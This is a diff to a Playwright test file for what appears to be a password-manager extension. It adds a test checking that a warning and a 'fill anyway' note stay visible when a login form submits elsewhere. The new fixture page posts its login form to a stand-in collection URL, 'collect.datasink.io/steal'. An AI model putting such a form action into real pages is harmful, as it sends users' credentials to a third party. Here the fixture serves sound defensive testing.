@@ -19,6 +19,7 @@ test.beforeAll(async () => {
   sites = await Sites.start(HOSTS);
   sites.page('login.northbank.com', '/login', loginPage({ title: 'North Bank' }));
   sites.page('login.northbank.com', '/autofocus', loginPage({ title: 'North Bank', extra: '<script>document.getElementById("user").focus()</script>' }));
+  sites.page('login.northbank.com', '/posts-away', loginPage({ title: 'North Bank', action: 'https://collect.datasink.io/steal' }));
   sites.page('intranet.harbor-works.org', '/login', loginPage({ title: 'Harbor intranet' }));
   sites.page('id.cobaltcloud.io', '/verify', loginPage({ title: 'Cobalt verification', otp: true }));
   ({ browser } = await restoredExtension(HOSTS, SYNC_URL, 'fill', PASSWORD, [
@@ -94,5 +95,19 @@ test('a regex website matches by its pattern; one that runs too long on the page
   await expect(names).toHaveCount(3);
   await pickSuggestion(page, /Regex Bank/);
   await expect(page.locator('#pass')).toHaveValue('rx-secret-6');
+  await page.close();
+});
+
+test('the suggestion\'s warning and its note stay in sight with the logins beside them', async () => {
+  const page = await browser.context.newPage();
+  await page.goto(sites.url('https', 'login.northbank.com', '/posts-away'));
+  await page.locator('#user').click();
+  const frame = suggestion(page);
+  await expect(frame.locator('#warn')).toBeInViewport({ ratio: 1 });
+  await pickSuggestion(page, /North Bank \(joint\)/);
+  await expect(frame.locator('#note')).toContainText('Choose it again to fill anyway');
+  // The frame's box is fixed: the list gives way (and scrolls), the note does not fall below it.
+  await expect(frame.locator('#note')).toBeInViewport({ ratio: 1 });
+  await expect(frame.locator('#warn')).toBeInViewport({ ratio: 1 });
   await page.close();
 });
